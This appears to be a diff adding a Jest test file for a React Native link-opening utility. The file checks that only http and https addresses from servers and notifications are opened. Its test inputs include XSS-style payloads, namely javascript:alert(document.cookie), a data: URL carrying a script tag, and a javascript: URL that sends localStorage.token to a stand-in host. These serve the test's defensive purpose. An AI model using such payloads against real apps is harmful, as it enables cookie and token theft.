@@ -1,0 +1,48 @@
+import { Linking } from 'react-native';
+
+import { isWebAddress, openWebLink } from '@/core/utils/links';
+
+const openURL = jest.spyOn(Linking, 'openURL');
+const canOpenURL = jest.spyOn(Linking, 'canOpenURL');
+const warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
+
+beforeEach(() => {
+  openURL.mockReset().mockResolvedValue(true);
+  canOpenURL.mockReset().mockResolvedValue(true);
+  warn.mockClear();
+});
+
+describe('links from servers and notifications open only as web addresses', () => {
+  test.each([
+    ['https://surveys.tavrin.example/s/901', true],
+    ['HTTP://surveys.tavrin.example/s/901', true],
+    ['  https://surveys.tavrin.example/s/901 ', true],
+    ['javascript:alert(document.cookie)', false],
+    [' JavaScript:alert(1)', false],
+    ['tel:+5511999999999', false],
+    ['data:text/html,<script>alert(1)</script>', false],
+    ['https://', false],
+    ['//surveys.tavrin.example/s/901', false],
+    ['surveys.tavrin.example/s/901', false],
+    ['', false],
+    [undefined, false],
+    [null, false],
+    [901, false],
+  ])('%p opens: %p', async (link, opens) => {
+    expect(isWebAddress(link)).toBe(opens);
+    await openWebLink(link);
+    if (opens) {
+      expect(openURL).toHaveBeenCalledWith(String(link).trim());
+    } else {
+      expect(openURL).not.toHaveBeenCalled();
+      expect(warn).toHaveBeenCalledTimes(1);
+    }
+  });
+
+  test('the warning names the scheme only, never the rest of the address', async () => {
+    await openWebLink('javascript:fetch("https://x.test/?t="+localStorage.token)');
+    expect(warn).toHaveBeenCalledWith(
+      'A link was not opened: it is not a web address (javascript:)',
+    );
+  });
+});
